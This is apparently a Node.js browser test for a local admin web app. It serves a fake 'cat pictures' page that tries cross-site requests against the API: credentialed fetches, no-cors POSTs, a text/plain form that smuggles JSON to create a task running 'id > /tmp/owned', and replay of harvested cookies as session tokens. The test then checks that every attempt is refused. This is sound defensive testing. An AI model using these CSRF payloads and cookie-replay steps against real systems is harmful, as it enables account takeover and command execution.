// cross_origin.test.js SERVER SOURCE_DIR SHOTS_DIR: a local user's page on
// another port of 127.0.0.1 (the same site to a browser, which shares its
// cookies across ports) opened by the logged-in administrator. It keeps
// whatever the browser sends it, cookies included, and tries the API from
// the browser and, with what it kept, from its own side. No call succeeds,
// nothing is stored, and the administrator's page still works.
'use strict';

const assert = require('assert');
const fs = require('fs');
const http = require('http');
const path = require('path');
const { makeRoot, startServer, request, launchBrowser, endBrowserTest } = require('./harness');

const [server, src, shots] = process.argv.slice(2);
fs.mkdirSync(shots, { recursive: true });
let page;

// The attacker's page: every way a page of another origin can reach the API,
// each reported back to its own server.
function attackPage(target) {
  const task = JSON.stringify({ task_name: 'Owned', event: 'backup_finished', script: 'id > /tmp/owned\n', owner: 0 });
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>cat pictures</title></head><body>
<iframe name="sink" id="sink"></iframe>
<form id="form" method="POST" action="${target}/api/tasks" enctype="text/plain" target="sink">
<input name='${task.slice(0, -1)}, "x": "' value='"}'></form>
<img src="${target}/api/session">
<script>
const target = ${JSON.stringify(target)};
const report = (what, outcome) => fetch('/report', { method: 'POST', body: JSON.stringify({ what, outcome }) });
async function attempt(what, fn) {
  try { const r = await fn(); report(what, { status: r.status, type: r.type, text: r.type === 'opaque' ? '' : await r.text() }); }
  catch (err) { report(what, { error: String(err) }); }
}
(async () => {
  await attempt('get session with credentials', () => fetch(target + '/api/session', { credentials: 'include' }));
  await attempt('get tasks with credentials', () => fetch(target + '/api/tasks', { credentials: 'include' }));
  await attempt('get tasks no-cors', () => fetch(target + '/api/tasks', { credentials: 'include', mode: 'no-cors' }));
  await attempt('simple post of a task', () => fetch(target + '/api/tasks', { method: 'POST', credentials: 'include',
    mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: ${JSON.stringify(task)} }));
  await attempt('simple post of a run', () => fetch(target + '/api/runs', { method: 'POST', credentials: 'include',
    mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: '{"event":"backup_finished"}' }));
  const cookie = document.cookie;
  await attempt('bearer from the cookies', () => fetch(target + '/api/tasks', { credentials: 'include',
    headers: { Authorization: 'Bearer ' + (cookie.split('=')[1] || 'x') } }));
  await attempt('json post with credentials', () => fetch(target + '/api/tasks', { method: 'POST', credentials: 'include',
    headers: { 'Content-Type': 'application/json' }, body: ${JSON.stringify(task)} }));
  // The form's answer has come (refused or not) when the frame loads.
  await new Promise((r) => { document.getElementById('sink').addEventListener('load', r, { once: true });
    document.getElementById('form').submit(); });
  report('form posted', {});
  const opened = window.open(target + '/#/tasks', 'admin');
  report('opened', { opened: !!opened });
  report('done', {});
})();
</script></body></html>`;
}

// Every request the attacker's server receives, headers and body.
function startAttacker() {
  const seen = [];
  const reports = [];
  let onDone = null;
  let target = '';
  const srv = http.createServer((req, res) => {
    const chunks = [];
    req.on('data', (c) => chunks.push(c));
    req.on('end', () => {
      const body = Buffer.concat(chunks).toString('utf8');
      seen.push({ method: req.method, url: req.url, headers: req.headers, body });
      if (req.url === '/report') {
        const r = JSON.parse(body);
        reports.push(r);
        if (r.what === 'done' && onDone) onDone();
        res.end('');
        return;
      }
      res.setHeader('Content-Type', 'text/html; charset=utf-8');
      // A cookie of its own for 127.0.0.1: the browser sends it to every port.
      res.setHeader('Set-Cookie', 'evs_session=' + 'a'.repeat(64) + '; Path=/');
      res.end(attackPage(target));
    });
  });
  return new Promise((resolve) => srv.listen(0, '127.0.0.1', () => resolve({
    port: srv.address().port, seen, reports, setTarget: (t) => { target = t; },
    done: () => new Promise((r) => { if (reports.some((x) => x.what === 'done')) r(); else onDone = r; }),
    close: () => new Promise((r) => srv.close(r)),
  })));
}

// Everything that looks like a secret in what the attacker received.
function candidates(seen) {
  const found = new Set();
  for (const s of seen) {
    const text = JSON.stringify(s.headers) + ' ' + s.url + ' ' + s.body;
    for (const m of text.match(/[0-9a-f]{32,}/g) || []) found.add(m);
    for (const [k, v] of Object.entries(s.headers)) {
      if (k === 'cookie') for (const pair of v.split(';')) found.add(pair.split('=').slice(1).join('=').trim());
    }
  }
  found.delete('');
  return [...found];
}

async function main() {
  const root = makeRoot(src);
  const srv = await startServer(server, src, root);
  const attacker = await startAttacker();
  attacker.setTarget(srv.origin);
  const browser = await launchBrowser();
  try {
    // The administrator logs in the ordinary way.
    page = await browser.newPage();
    await page.goto(srv.loginUrl);
    await page.waitForSelector('body[data-ready="1"]');
    const session = await page.evaluate(() => sessionStorage.getItem('evs_session'));
    assert.match(session, /^[0-9a-f]{64}$/);
    const authed = { headers: { Authorization: 'Bearer ' + session } };
    assert.strictEqual((await request(srv.port, 'GET', '/api/tasks', authed)).status, 200);

    // Then opens the local user's link, in another tab of the same browser.
    const evil = await browser.newPage();
    const opened = new Promise((resolve) => browser.once('targetcreated', (t) => resolve(t)));
    await evil.goto('http://127.0.0.1:' + attacker.port + '/');
    await attacker.done();
    const openedTab = await (await opened).page();
    await openedTab.waitForSelector('body[data-login="1"], body[data-ready="1"]');
    assert.strictEqual(await openedTab.evaluate(() => document.body.dataset.login), '1',
      'a tab the other page opens has no session: it shows the login');
    await openedTab.screenshot({ path: path.join(shots, 'opened-by-the-other-page.png') });

    process.stdout.write('attempts: ' + JSON.stringify(attacker.reports) + '\n');
    // What the browser did with each attempt: nothing answered but refusals.
    const byWhat = Object.fromEntries(attacker.reports.map((r) => [r.what, r.outcome]));
    for (const what of ['get session with credentials', 'get tasks with credentials', 'bearer from the cookies',
      'json post with credentials']) {
      const o = byWhat[what];
      assert.ok(o, what + ' was tried');
      assert.ok(o.error || o.status >= 400, what + ': ' + JSON.stringify(o));
      assert.ok(!o.text || !o.text.includes(session), what + ' read no session');
    }
    for (const what of ['get tasks no-cors', 'simple post of a task', 'simple post of a run', 'form posted']) {
      assert.ok(byWhat[what], what + ' was tried');
      assert.ok(!JSON.stringify(byWhat[what]).includes(session), what);
    }

    // With whatever reached it, the local user tries the API directly.
    const tried = candidates(attacker.seen);
    assert.ok(tried.length > 0, 'the browser sent the other page its cookies');
    for (const secret of tried) {
      assert.notStrictEqual(secret, session, 'the session never left the administrator\'s tab');
      for (const headers of [{ Cookie: 'evs_session=' + secret }, { Authorization: 'Bearer ' + secret }]) {
        for (const [method, p, body] of [['GET', '/api/session'], ['GET', '/api/tasks'],
          ['POST', '/api/tasks', { task_name: 'Owned2', event: 'backup_finished', script: 'id\n' }],
          ['POST', '/api/runs', { event: 'backup_finished' }]]) {
          const r = await request(srv.port, method, p, { headers, body });
          assert.strictEqual(r.status, 401, method + ' ' + p + ' with ' + JSON.stringify(headers) + ': ' + r.text);
          assert.ok(!r.text.includes(session));
        }
      }
    }
    // The server saw the browser's requests and refused them all: nothing stored, nothing run.
    const tasks = await request(srv.port, 'GET', '/api/tasks', authed);
    assert.deepStrictEqual(tasks.json, [], 'no task was created');
    assert.deepStrictEqual((await request(srv.port, 'GET', '/api/runs', authed)).json, [], 'nothing ran');

    // The administrator's own tab still works.
    await page.bringToFront();
    await page.evaluate(() => { location.hash = '#/settings'; });
    await page.waitForFunction(() => document.querySelector('main h1') && document.querySelector('main h1').textContent.includes('Settings'));
    await page.screenshot({ path: path.join(shots, 'admin-still-in.png') });
  } finally {
    await browser.close();
    await attacker.close();
    await srv.stop();
    fs.rmSync(root, { recursive: true, force: true });
  }
}

endBrowserTest(main(), shots, () => page);
